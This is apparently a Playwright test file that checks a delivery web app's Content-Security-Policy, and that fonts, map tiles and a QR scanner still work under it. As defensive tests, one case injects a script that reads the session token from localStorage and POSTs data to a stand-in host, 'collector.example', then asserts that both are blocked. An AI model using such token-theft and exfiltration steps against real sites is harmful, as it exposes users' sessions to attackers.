import { expect, test, type Page } from '@playwright/test';

import { openScannerFromHome } from './deliveries';
import { chromiumPath, e2e } from './env';
import { fakeCameraArgs, qrPicture, workerCameraFile, writeY4m } from './fakeCamera';
import { MAP_ZOOM } from '../src/ui/map/mapOptions';
import { prepareMapPage } from './mapPage';
import { openSignedIn, validatedPartner } from './signIn';

const cameraFile = workerCameraFile('csp');

test.use({
  launchOptions: { executablePath: chromiumPath(), args: fakeCameraArgs(cameraFile) },
  permissions: ['camera', 'geolocation'],
  geolocation: { latitude: 5.36, longitude: -4.02 },
});

type Violations = { cspViolations: string[] };

test.beforeEach(async ({ context }) => {
  await prepareMapPage(context);
  // Every refusal of the policy, from the page's first line on.
  await context.addInitScript(() => {
    const seen: string[] = [];
    Object.assign(window, { cspViolations: seen });
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
});

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as Violations).cspViolations);

/** The page's policy, directive by directive. */
async function policyOf(page: Page): Promise<Record<string, string[]>> {
  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
  const policy = (await meta.getAttribute('content')) ?? '';
  return Object.fromEntries(
    policy.split(';').map((directive) => {
      const [name, ...sources] = directive.trim().split(/\s+/);
      return [name, sources];
    }),
  );
}

test('the page’s policy names the app, its server and the tile server, and refuses the rest', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Commencer' })).toBeVisible();

  const policy = await policyOf(page);
  expect(policy['default-src']).toEqual(["'none'"]);
  expect(policy['script-src']).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(policy['connect-src']).toContain(e2e.apiUrl);
  expect(policy['img-src']).toEqual(
    expect.arrayContaining([
      "'self'",
      'https://tile.openstreetmap.org',
      new URL(e2e.apiUrl).origin,
    ]),
  );
  expect(policy['font-src']).toEqual(["'self'"]);

  // A script smuggled in through a reply does not run, so it cannot read the token; nor can a
  // script send anything to another host.
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = localStorage.getItem("sessionToken")';
    document.head.append(script);
    const sent = await fetch('https://collector.example/', { method: 'POST', body: 'x' }).then(
      () => true,
      () => false,
    );
    return { ran: 'injected' in window, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: false });
  await expect
    .poll(() => violations(page))
    .toEqual(['script-src-elem inline', 'connect-src https://collector.example/']);
});

test('under the policy the fonts, the map and the scanner’s decoder work, with no refusal', async ({
  page,
}) => {
  const fonts: number[] = [];
  const tiles: string[] = [];
  page.on('response', (response) => {
    if (/\.(ttf|woff2)$/.test(response.url())) fonts.push(response.status());
  });
  page.on('requestfinished', (request) => {
    if (request.url().startsWith('https://tile.openstreetmap.org/')) tiles.push(request.url());
  });
  // A code no delivery has: the server's refusal shows that the decoder read it.
  writeY4m(cameraFile, qrPicture('0000000000'));

  await openSignedIn(page, await validatedPartner('csp'));
  await expect
    .poll(() =>
      page
        .getByText('Livraisons récentes')
        .evaluate((element) => getComputedStyle(element).fontFamily),
    )
    .toContain('InterTight');

  await page.getByRole('tab', { name: 'Carte des livraisons' }).click();
  await expect(page.getByRole('img', { name: /^Point d’arrivée/ })).toBeVisible();
  await expect.poll(() => tiles.length).toBeGreaterThan(0);
  // Zooming makes Leaflet drop the old level's tiles, which it blanks with a data: picture. The
  // double click lands above the marker, which would keep it from the map.
  const tilesAt = (zoom: number) => page.locator(`.leaflet-tile-container img[src*="/${zoom}/"]`);
  await expect(tilesAt(MAP_ZOOM).first()).toBeAttached();
  const map = page.locator('.leaflet-container');
  const box = (await map.boundingBox())!;
  await map.dblclick({ position: { x: box.width / 2, y: box.height / 2 - 100 } });
  await expect(tilesAt(MAP_ZOOM + 1).first()).toBeAttached();
  await expect(tilesAt(MAP_ZOOM)).toHaveCount(0);
  // Leaflet's own sheet is in force: its panes are laid out absolutely.
  expect(
    await page.locator('.leaflet-map-pane').evaluate((pane) => getComputedStyle(pane).position),
  ).toBe('absolute');

  await page.getByRole('tab', { name: /Home/ }).click();
  await openScannerFromHome(page);
  await expect(
    page.getByText('Code colis inconnu : aucune livraison ne correspond à ce code.'),
  ).toBeVisible();

  expect(fonts.length).toBeGreaterThan(0);
  expect(fonts.every((status) => status === 200)).toBe(true);
  expect(await violations(page)).toEqual([]);
});
